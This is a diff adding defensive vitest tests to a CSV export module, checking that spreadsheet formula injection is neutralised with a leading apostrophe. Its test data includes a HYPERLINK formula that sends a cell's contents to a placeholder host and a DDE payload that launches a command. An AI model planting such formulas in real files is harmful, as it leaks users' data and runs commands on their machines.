@@ -1,6 +1,7 @@
+import { spawnSync } from 'node:child_process';
 import Papa from 'papaparse';
 import { describe, expect, it } from 'vitest';
-import { datedFileName, quoteCsvField, reportRowsToCsv, utf8Mark, type ReportRow } from './csv';
+import { datedFileName, neutraliseCsvText, quoteCsvField, reportRowsToCsv, restoreCsvText, utf8Mark, type ReportRow } from './csv';
 
 const row = (overrides: Partial<ReportRow> = {}): ReportRow => ({
   date: '2025-03-14',
@@ -71,6 +72,61 @@ describe('reportRowsToCsv', () => {
         .split('\n')[1]
         .split(',')[5],
     ).toBe(text);
+  });
+});
+
+// Texts a spreadsheet would run as formulas, as a bank's description or a user's note may hold them.
+const formulaTexts = [
+  '=HYPERLINK("http://example.test/?d="&B2,"Refund")',
+  '+923001234567',
+  '-2+3',
+  '@SUM(A1:A2)',
+  '\t=1+1',
+  '\r=1+1',
+  "=cmd|' /C calc'!A0",
+];
+
+describe('formula texts', () => {
+  it.each(formulaTexts)('writes %j with a leading apostrophe in every text cell, the amount a number', (text) => {
+    const csv = reportRowsToCsv([row({ type: text, category: text, account: text, toAccount: text, note: text, amount: -1500 })]);
+    const [, cells] = readBack(csv);
+    expect(cells).toEqual(['2025-03-14', `'${text}`, `'${text}`, `'${text}`, `'${text}`, '-1500', `'${text}`]);
+  });
+
+  it.each([
+    ['plain', 'plain'],
+    ['', ''],
+    ["'quoted already", "'quoted already"],
+    ['a = b', 'a = b'],
+    ['دودھ -', 'دودھ -'],
+    ['=1', "'=1"],
+    ["'=1", "''=1"],
+  ])('neutralises %j as %j and restores it', (text, cell) => {
+    expect(neutraliseCsvText(text)).toBe(cell);
+    expect(restoreCsvText(neutraliseCsvText(text))).toBe(text);
+  });
+
+  const python = spawnSync('python3', ['--version']).status === 0;
+  // Python's csv module reads the file as a spreadsheet would receive it: no text cell starts a formula.
+  it.skipIf(!python)("reads back through Python's csv module with no cell starting a formula", () => {
+    const notes = [...formulaTexts, 'چائے، "خاص"', 'first\nsecond'];
+    const csv = reportRowsToCsv(notes.map((note, i) => row({ note, category: note, amount: i % 2 ? -1500.5 : 12 })));
+    const script = [
+      'import csv, io, json, sys',
+      "text = io.TextIOWrapper(sys.stdin.buffer, encoding='utf-8-sig', newline='')",
+      'print(json.dumps(list(csv.reader(text))))',
+    ].join('\n');
+    const run = spawnSync('python3', ['-c', script], { input: Buffer.from(csv, 'utf8'), encoding: 'utf8' });
+    expect(run.stderr).toBe('');
+    const [header, ...cells] = JSON.parse(run.stdout) as string[][];
+    expect(header).toEqual(['Date', 'Type', 'Category', 'Account', 'To Account', 'Amount', 'Note']);
+    expect(cells).toHaveLength(notes.length);
+    cells.forEach((cell, i) => {
+      expect(cell.filter((field, column) => column !== 5 && /^[=+\-@\t\r]/.test(field))).toEqual([]);
+      expect(Number(cell[5])).toBe(i % 2 ? -1500.5 : 12);
+      expect(restoreCsvText(cell[6])).toBe(notes[i]);
+      expect(restoreCsvText(cell[2])).toBe(notes[i]);
+    });
   });
 });
 
